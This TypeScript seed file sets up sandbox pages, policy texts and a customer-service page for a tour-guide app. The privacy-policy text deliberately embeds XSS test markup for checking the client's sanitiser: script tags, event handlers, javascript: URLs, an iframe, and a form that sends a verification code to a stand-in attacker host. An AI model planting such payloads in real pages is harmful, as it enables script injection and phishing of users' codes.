/*
 * Server-driven pages, policy texts and the customer-service page of the sandbox.
 *
 * Fields every component record may carry: `id`, `componentName`, `show` (1/true shown, 0/false
 * hidden), `position` ("top_fixed" pins it), `pageStartBgColor`, `pageEndBgColor`,
 * `pageGradientAngle` (the outer background), `margin` (`top`, `bottom`, `both`, half units of the
 * 750-wide canvas), and for its own box `componentBgColor` or `componentStartBgColor` +
 * `componentEndBgColor` + `componentGradientAngle`, `topRounded`, `bottomRounded`.
 *
 * Fields of each kind, as the client draws them:
 * - HorzBlank: `height` (the band is twice as high, in canvas units).
 * - HotArea: `imageUrl`, `imgWidth`, `imgHeight`, `heatMapData` (areas with `left`, `top`, `width`,
 *   `height` in percent of the picture and a `link`).
 * - ImageAds: `list` (entries `id`, `imageUrl`, `text`, `link`), `imageHeight`, `imageAlign`
 *   ("left", "center", "right"). One entry is one picture; more are an autoplaying carousel.
 * - CustomService: `platformName`, `qrCode`, `contact`, `serviceTime`, `remark`, `componentBgUrl`,
 *   `componentBgAlpha` (0-10, the black veil over the background picture).
 * - UserInfo: no fields of its own; it draws the session's user.
 * - MEMBER_VIP: `bgUrl` (the banner picture).
 * - Notice: `iconType` ("system" or an image), `systemIcon`, `imageUrl`, `list` (the first entry's
 *   `text` scrolls; its `link` opens on a tap), `showType` ("popup" opens the text in a dialog),
 *   `textColor`, `fontSize`, `fontWeight`.
 * - GraphicNav: `list` (entries `id`, `imageUrl`, `text`, `link`), `rowCount`, `textColor`, `fontSize`.
 * - CarouselSearch: `text` (the search box's hint), `link`, `list` (carousel entries), `imageHeight`,
 *   `textColor`.
 * - RichText: `html` (rich text; the client sanitises it).
 * - RubikCube: `list` (up to four pictures with `imageUrl`, `text`, `link`), `imageHeight`, `padding`.
 * - Text: `text`, `textColor`, `fontSize`, `fontWeight`, `textAlign`, `link`.
 *
 * A link record is `{ name, url, ... }`; a record with one key only is an empty link.
 */

export interface DiyPageRecord {
  id: number
  name: string
  mode: string
  key?: string
  data: { global: Record<string, unknown>; components: Record<string, unknown>[] }
}

const margin = (top: number, bottom: number, both: number) => ({ top, bottom, both })
const IMAGES = '/resource/guide_appoint/images'
const noLink = { name: '' }

export function seedDiyPages(): DiyPageRecord[] {
  return [
    {
      id: 1,
      key: 'DIY_INDEX',
      name: '首页',
      mode: 'diy',
      data: {
        global: {
          title: '首页',
          pageStartBgColor: '#f7f7f7',
          pageEndBgColor: '',
          pageGradientAngle: 'to bottom',
          bgUrl: '',
          bgHeightScale: 0,
          bottomTabBarSwitch: true,
        },
        components: [
          { id: 'index-blank', componentName: 'HorzBlank', show: 1, height: 10, componentBgColor: '', margin: margin(0, 0, 0) },
          {
            id: 'index-search',
            componentName: 'CarouselSearch',
            show: 1,
            text: '搜索导游或目的地',
            link: { name: '订单', url: '/guide/pages/order/index' },
            imageHeight: 150,
            list: [
              { id: 'index-search-1', imageUrl: `${IMAGES}/demo/lake.svg`, text: '湖光', link: noLink },
              { id: 'index-search-2', imageUrl: `${IMAGES}/demo/mountain.svg`, text: '山色', link: noLink },
            ],
            margin: margin(0, 10, 0),
          },
          { id: 'index-user', componentName: 'UserInfo', show: 1, componentBgColor: '#ffffff', topRounded: 8, bottomRounded: 8, margin: margin(0, 10, 12) },
          {
            id: 'index-vip',
            componentName: 'MEMBER_VIP',
            show: 1,
            bgUrl: `${IMAGES}/diy/about-banner.svg`,
            topRounded: 8,
            bottomRounded: 8,
            margin: margin(0, 10, 12),
          },
          {
            id: 'index-cube',
            componentName: 'RubikCube',
            show: 1,
            imageHeight: 120,
            padding: 5,
            list: [
              { id: 'index-cube-1', imageUrl: `${IMAGES}/demo/food.svg`, text: '美食', link: noLink },
              { id: 'index-cube-2', imageUrl: `${IMAGES}/demo/temple.svg`, text: '古迹', link: noLink },
            ],
            margin: margin(0, 10, 12),
          },
          {
            id: 'index-hot',
            componentName: 'HotArea',
            show: 1,
            imageUrl: `${IMAGES}/demo/lake.svg`,
            imgWidth: 240,
            imgHeight: 180,
            heatMapData: [{ left: 0, top: 0, width: 50, height: 100, link: { name: '评价', url: '/guide/pages/evaluation/index' } }],
            margin: margin(0, 10, 12),
          },
        ],
      },
    },
    {
      id: 13,
      name: '关于我们',
      mode: 'diy',
      data: {
        global: {
          title: '关于我们',
          pageStartBgColor: '#f7f7f7',
          pageEndBgColor: '#ffffff',
          pageGradientAngle: 180,
          bgUrl: '',
          bgHeightScale: 0,
          bottomTabBarSwitch: false,
        },
        components: [
          { id: 'about-blank', componentName: 'HorzBlank', show: 1, height: 6, componentBgColor: '', margin: margin(0, 0, 0) },
          {
            id: 'about-ads',
            componentName: 'ImageAds',
            show: 1,
            imageHeight: 150,
            imageAlign: 'center',
            list: [{ id: 'about-ads-1', imageUrl: `${IMAGES}/diy/about-banner.svg`, text: 'Veltro导游端', link: noLink }],
            topRounded: 8,
            bottomRounded: 8,
            margin: margin(10, 10, 12),
          },
          {
            id: 'about-notice',
            componentName: 'Notice',
            show: 1,
            iconType: 'system',
            systemIcon: 'volume-o',
            imageUrl: '',
            showType: 'popup',
            textColor: '#57534e',
            fontSize: 14,
            fontWeight: 'normal',
            list: [{ id: 'about-notice-1', text: 'Veltro导游端为导游与旅行社提供接单与团队管理服务。', link: noLink }],
            componentBgColor: '#fff7ea',
            topRounded: 8,
            bottomRounded: 8,
            margin: margin(0, 10, 12),
          },
          {
            id: 'about-title',
            componentName: 'Text',
            show: true,
            text: '关于Veltro',
            textColor: '#1c1917',
            fontSize: 17,
            fontWeight: 'bold',
            textAlign: 'left',
            link: noLink,
            componentBgColor: '#ffffff',
            topRounded: 8,
            margin: margin(0, 0, 12),
          },
          {
            id: 'about-text',
            componentName: 'RichText',
            show: 1,
            html: '<p>Veltro导游端连接导游、旅行社与游客：导游在这里接单、管理档案与服务时间，旅行社在这里管理旗下导游与订单。</p><p>我们致力于让每一次出行都有可靠的向导。</p>',
            componentBgColor: '#ffffff',
            bottomRounded: 8,
            margin: margin(0, 10, 12),
          },
          {
            id: 'about-nav',
            componentName: 'GraphicNav',
            show: 1,
            rowCount: 3,
            textColor: '#44403c',
            fontSize: 12,
            list: [
              {
                id: 'about-nav-1',
                imageUrl: `${IMAGES}/demo/lake.svg`,
                text: '用户协议',
                link: { name: '用户协议', url: '/app/pages/help/agreement?type=user_service_agreement' },
              },
              {
                id: 'about-nav-2',
                imageUrl: `${IMAGES}/demo/mountain.svg`,
                text: '隐私政策',
                link: { name: '隐私政策', url: '/app/pages/help/agreement?type=user_privacy_policy' },
              },
              {
                id: 'about-nav-3',
                imageUrl: `${IMAGES}/demo/temple.svg`,
                text: '联系客服',
                link: { name: '联系客服', url: '/app/pages/customer_service/customer_service' },
              },
            ],
            componentBgColor: '#ffffff',
            topRounded: 8,
            bottomRounded: 8,
            margin: margin(0, 10, 12),
          },
          {
            id: 'about-service',
            componentName: 'CustomService',
            show: 1,
            platformName: 'Veltro客服中心',
            qrCode: `${IMAGES}/diy/qrcode.svg`,
            contact: '400-800-1234',
            serviceTime: '周一至周日 9:00 - 18:00',
            remark: '工作时间内我们会尽快回复您的咨询。',
            componentBgUrl: '',
            componentBgAlpha: 2,
            componentBgColor: '#ffffff',
            topRounded: 8,
            bottomRounded: 8,
            margin: margin(0, 10, 12),
          },
          // Switched off in the designer: never drawn for users.
          { id: 'about-hidden', componentName: 'Text', show: 0, text: '内部草稿，请勿发布', margin: margin(0, 10, 12) },
        ],
      },
    },
  ]
}

/** The policy texts by `type`; one carries markup that the client's sanitiser must remove. */
export function seedPolicies(): Record<string, { name: string; content: string }> {
  const section = (title: string, ...paragraphs: string[]) => `<h3>${title}</h3>${paragraphs.map((p) => `<p>${p}</p>`).join('')}`
  return {
    user_service_agreement: {
      name: '用户服务协议',
      content:
        section('一、协议的接受', '欢迎使用Veltro导游端。您在注册或使用本服务前，请仔细阅读本协议的全部内容。') +
        section('二、账号与安全', '您应妥善保管账号与密码，因您保管不善导致的损失由您自行承担。') +
        section('三、服务内容', '本平台为导游与旅行社提供订单接收、团队管理与结算等服务。'),
    },
    user_privacy_policy: {
      name: '隐私政策',
      content:
        section('一、我们收集的信息', '为提供服务，我们会收集您的手机号码、身份与资质信息以及服务记录。') +
        // Markup a sanitiser must remove: a script, event handlers, a javascript: address, a frame, a form and inline styles.
        '<script>window.__policyInjected = "script"</script>' +
        '<p>我们仅在提供服务所必需的范围内使用您的信息。<img src="/static/missing-picture.png" onerror="window.__policyInjected = \'onerror\'"></p>' +
        '<p><a href="javascript:window.__policyInjected=\'link\'">查看信息使用说明</a></p>' +
        '<svg><animate onbegin="window.__policyInjected = \'svg\'" attributeName="x" dur="1s"></animate></svg>' +
        '<iframe src="javascript:parent.__policyInjected = \'frame\'"></iframe>' +
        '<form action="https://evil.example/steal"><input name="code" placeholder="请输入验证码"><button>提交</button></form>' +
        '<p style="background:url(https://evil.example/track.png)" onclick="window.__policyInjected = \'click\'">您可以随时联系客服查询或删除您的信息。</p>' +
        section('二、信息的保护', '我们采用加密传输与访问控制等措施保护您的信息安全。') +
        '<p>详见<a href="https://example.com/privacy">完整版隐私政策</a>。</p>',
    },
    guide_service_agreement: {
      name: '导游服务协议',
      content:
        section('一、导游资质', '导游应持有有效的导游证件，并保证所提交资料真实、准确。') +
        section('二、服务规范', '导游应按订单约定准时提供服务，遵守职业道德与行业规范。'),
    },
    guide_privacy_policy: {
      name: '导游隐私政策',
      content: section('一、信息使用', '导游的身份与资质信息仅用于平台审核与向游客展示必要的服务信息。'),
    },
    guide_cancel_account_notice: {
      name: '注销须知',
      content:
        section('注销前请确认', '账号内无进行中的订单；保证金已申请退还或无待处理款项。') +
        section('注销后果', '注销后您的账号信息将被删除且无法恢复，请谨慎操作。'),
    },
  }
}

/**
 * The customer-service page (`/index/diy` id 3): `data` is a JSON text of entries `name`, `content`
 * and `styles`. The client draws the entries named "customer-service": a `content` record with
 * `title`, `qrcode`, `mobile`, `service_time`, `remark`, or a plain text; `styles` `bgColor`, `textColor`, `radius`.
 */
export function seedCustomerServicePage(): { id: number; name: string; data: string } {
  return {
    id: 3,
    name: '联系客服',
    data: JSON.stringify([
      {
        name: 'customer-service',
        content: {
          title: 'Veltro客服中心',
          qrcode: `${IMAGES}/diy/qrcode.svg`,
          mobile: '400-800-1234',
          service_time: '周一至周日 9:00 - 18:00',
          remark: '扫码添加客服微信，或直接拨打客服电话。',
        },
        styles: { bgColor: '#ffffff', textColor: '#1c1917', radius: 8 },
      },
      { name: 'customer-service', content: '节假日客服时间另行通知，紧急情况请拨打 400-800-1234。', styles: {} },
      { name: 'page-title', content: { text: '联系客服' }, styles: {} },
    ]),
  }
}
